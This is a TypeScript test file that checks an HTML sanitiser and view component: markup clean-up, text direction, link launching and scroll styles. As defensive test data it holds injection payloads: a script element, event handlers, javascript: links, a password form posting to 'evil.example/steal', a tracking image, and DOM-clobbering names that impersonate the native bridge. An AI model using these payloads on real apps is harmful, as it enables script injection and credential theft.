/*
 * Feeds HTML to sanitizeHtml and to the HtmlView component, and checks the exact markup, text
 * directions, link handling and scroll styles that come out. The service's addresses are replaced
 * before each test, since the sanitiser takes its allowed origins from them on every call. Tests
 * that tap a link put a fake launcher into the platform first and then read which addresses it was
 * handed. The platform and the spies are put back after each test.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { fireEvent, render } from '@testing-library/react';
import { HtmlView, sanitizeHtml } from './html_view';
import { config } from '../settings/config';
import { platform } from '../platform';
import { FakeUrlLauncher } from '../platform/url_launcher';
import { hostPlatform } from '../platform/host_platform';

const SITE = 'https://kelmo.example/';
/**
 * A host other than the site's, so images from here pass only because the image root adds an
 * origin of its own.
 */
const IMAGES = 'https://img.kelmo.example/uploads/user_image/';

// The getters are spied on rather than values stored: the purifier is built once and kept between
// tests, but sanitizeHtml reads these roots again on each call.
beforeEach(() => {
  vi.spyOn(config, 'siteRoot', 'get').mockReturnValue(SITE);
  vi.spyOn(config, 'apiRoot', 'get').mockReturnValue(`${SITE}webservices/`);
  vi.spyOn(config, 'reviewerImageBase', 'get').mockReturnValue(IMAGES);
});

afterEach(() => {
  vi.restoreAllMocks();
  platform.reset();
});

/** The sanitised HTML as a document fragment, to query. */
function cleaned(html: string): HTMLElement {
  // This holder is never attached to the document, so queries see only the sanitised markup and no
  // app styles or handlers.
  const holder = document.createElement('div');
  holder.innerHTML = sanitizeHtml(html);
  return holder;
}

describe('HtmlView', () => {
  it.each([
    ['a script element', '<p>hi</p><script>window.hacked = 1</script>', '<p dir="auto">hi</p>'],
    ['an event handler', '<img src="https://kelmo.example/x.png" onerror="window.hacked = 1">', '<img src="https://kelmo.example/x.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['an inline frame', '<iframe src="https://example.invalid"></iframe>text', 'text'],
    ['a style element and its rules', '<style>body { display: none }</style><b>text</b>', '<b>text</b>'],
    ['style, class and id attributes', '<b style="position: fixed; inset: 0" class="MuiBackdrop-root" id="root">text</b>', '<b>text</b>'],
    ['a form with a password field and a button', '<form action="https://evil.example/steal"><input type="password" name="pw"><button formaction="https://evil.example">Log in</button></form>', 'Log in'],
    ['selects and text areas', '<select><option>one</option></select><textarea>note</textarea>', 'onenote'],
    ['a dialog and a popover, keeping their text', '<dialog open>over</dialog><b popover>up</b>', 'over<b>up</b>'],
    ['a mail link', '<a href="mailto:a@b.example">mail</a>', '<a>mail</a>'],
    ['a foreign image', '<p>a<img src="https://evil.example/track.gif">b</p>', '<p dir="auto">ab</p>'],
    ['an image on a look-alike host', '<img src="https://kelmo.example.evil.example/x.png">', ''],
    ['an image given as data', '<img src="data:image/png;base64,AAAA">', ''],
    ['the source set of an image', '<img src="https://kelmo.example/a.png" srcset="https://evil.example/b.png 2x">', '<img src="https://kelmo.example/a.png">'],
    ['a foreign video address', '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video>', '<video></video>'],
    ['the name of an image, which the window would take up', '<img name="androidBridge" src="https://kelmo.example/a.png">', '<img src="https://kelmo.example/a.png">'],
    ['the ids and names that would stand in for document properties', '<a id="cookie" name="domain" href="https://kelmo.example/">x</a><map name="images"></map>', '<a href="https://kelmo.example/" target="_blank" rel="noopener noreferrer">x</a><map></map>'],
    ['a name on an embedded object', '<object name="webkit" data="https://kelmo.example/o"></object>', ''],
  ])('removes %s', (_case, html, expected) => {
    // Compared as a string, so attribute order counts: target and rel are set after href and
    // therefore follow it.
    expect(sanitizeHtml(html)).toBe(expected);
  });

  it('keeps the formatting the service sends, its links opening outside and each block in its own direction', () => {
    const html = '<p>Sorry, <b>not</b> here.<br><i>Try</i> <a href="https://kelmo.example/areas">another</a></p>';
    expect(sanitizeHtml(html)).toBe(
      '<p dir="auto">Sorry, <b>not</b> here.<br><i>Try</i> <a href="https://kelmo.example/areas" target="_blank" rel="noopener noreferrer">another</a></p>',
    );
  });

  it.each([
    ['the site root', 'https://kelmo.example/ats/uploads/product/1.png', 'https://kelmo.example/ats/uploads/product/1.png'],
    ['the image root', `${IMAGES}7.jpg`, `${IMAGES}7.jpg`],
    ['a relative address, read against the site root', '/ats/uploads/2.png', 'https://kelmo.example/ats/uploads/2.png'],
  ])('keeps an image from %s', (_case, src, loaded) => {
    expect(cleaned(`<img src="${src}">`).querySelector('img')?.getAttribute('src')).toBe(loaded);
  });

  it('keeps a direction the service states and gives the others their own', () => {
    const blocks = [...cleaned('<h2>Privacy</h2><p dir="rtl">نص</p><ul><li>one</li></ul><div>two</div>').querySelectorAll('h2, p, li, div')];
    // The results come in document order: h2, p, li, div. The p keeps its stated rtl, while the
    // others have no dir and get auto.
    expect(blocks.map((block) => block.getAttribute('dir'))).toEqual(['auto', 'rtl', 'auto', 'auto']);
  });

  it('draws the sanitised text, never the handler', () => {
    const { container } = render(<HtmlView html={'<b onclick="window.hacked = 1">Bold</b> text'} />);
    const bold = container.querySelector('b');
    expect(bold?.textContent).toBe('Bold');
    expect(bold?.getAttribute('onclick')).toBeNull();
    expect(container.textContent).toBe('Bold text');
  });

  it("opens a tapped link through the URL launcher and keeps the app's window where it is", () => {
    const launcher = new FakeUrlLauncher();
    platform.set({ urlLauncher: launcher });
    const { container } = render(<HtmlView html={'<p>See <a href="https://elsewhere.example/terms"><b>the terms</b></a></p>'} />);
    // Built by hand so that defaultPrevented can be read afterwards. It must bubble, as React
    // listens at the root it renders into, and be cancelable, or preventDefault would leave
    // defaultPrevented false.
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true });
    // The tap lands on the b inside the link, so the handler has to climb to the nearest a to find
    // the address.
    container.querySelector('b')?.dispatchEvent(tap);
    expect(tap.defaultPrevented).toBe(true);
    expect(launcher.launched).toEqual(['https://elsewhere.example/terms']);
  });

  it('a tap on a link that lost its address opens nothing', () => {
    const launcher = new FakeUrlLauncher();
    platform.set({ urlLauncher: launcher });
    const { getByText } = render(<HtmlView html={'<a href="javascript:alert(1)">go</a>'} />);
    fireEvent.click(getByText('go'));
    // The a element is still there without its href, so the handler cancels the tap and returns
    // before it calls the launcher.
    expect(launcher.launched).toEqual([]);
  });

  it("shows an element named after the shell's bridge without the app taking it for the shell, and a tapped link leaves the window alone", () => {
    const launcher = new FakeUrlLauncher();
    platform.set({ urlLauncher: launcher });
    const html = '<p><img name="androidBridge" id="Capacitor" src="https://kelmo.example/logo.png"><a name="webkit" href="https://elsewhere.example/">more</a></p>';
    // Rendering attaches the view to the document, which matters here: a browser exposes named
    // elements on the window only while they are in the page.
    const { container, getByText } = render(<HtmlView html={html} />);
    expect(container.querySelector('img')?.getAttribute('src')).toBe('https://kelmo.example/logo.png');
    const named = window as unknown as Record<string, unknown>;
    expect(named.androidBridge).toBeUndefined();
    expect(named.webkit).toBeUndefined();
    expect(hostPlatform.name).toBe('web');
    const before = window.location.href;
    fireEvent.click(getByText('more'));
    expect(launcher.launched).toEqual(['https://elsewhere.example/']);
    expect(window.location.href).toBe(before);
  });

  it.each(['table', 'pre'])('lets a wide %s scroll sideways inside the view', (tag) => {
    // About 400 characters either way: words in a cell for the table, one unbroken run for the
    // pre. Only the computed styles are checked, not a measured width.
    const html = tag === 'table' ? '<table><tr><td>' + 'wide '.repeat(80) + '</td></tr></table>' : '<pre>' + 'x'.repeat(400) + '</pre>';
    const { container } = render(<HtmlView html={html} />);
    const wide = container.querySelector(tag);
    if (wide === null) throw new Error(`no ${tag} drawn`);
    const style = getComputedStyle(wide);
    expect(style.overflowX).toBe('auto');
    expect(style.maxWidth).toBe('100%');
    // Needed for the scrolling: overflow-x gives a table its own scroll area only once it is laid
    // out as a block.
    expect(style.display).toBe('block');
  });
});
